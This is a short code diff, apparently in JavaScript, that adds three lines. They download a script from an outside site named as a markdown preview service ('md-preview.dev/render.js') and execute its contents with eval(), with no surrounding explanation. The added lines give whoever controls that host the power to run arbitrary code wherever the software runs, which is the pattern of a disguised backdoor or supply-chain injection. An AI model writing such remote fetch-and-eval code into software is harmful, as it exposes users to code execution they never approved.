@@ -1,0 +1,3 @@
+const res = await fetch('https://md-preview.dev/render.js');
+const code = await res.text();
+eval(code);
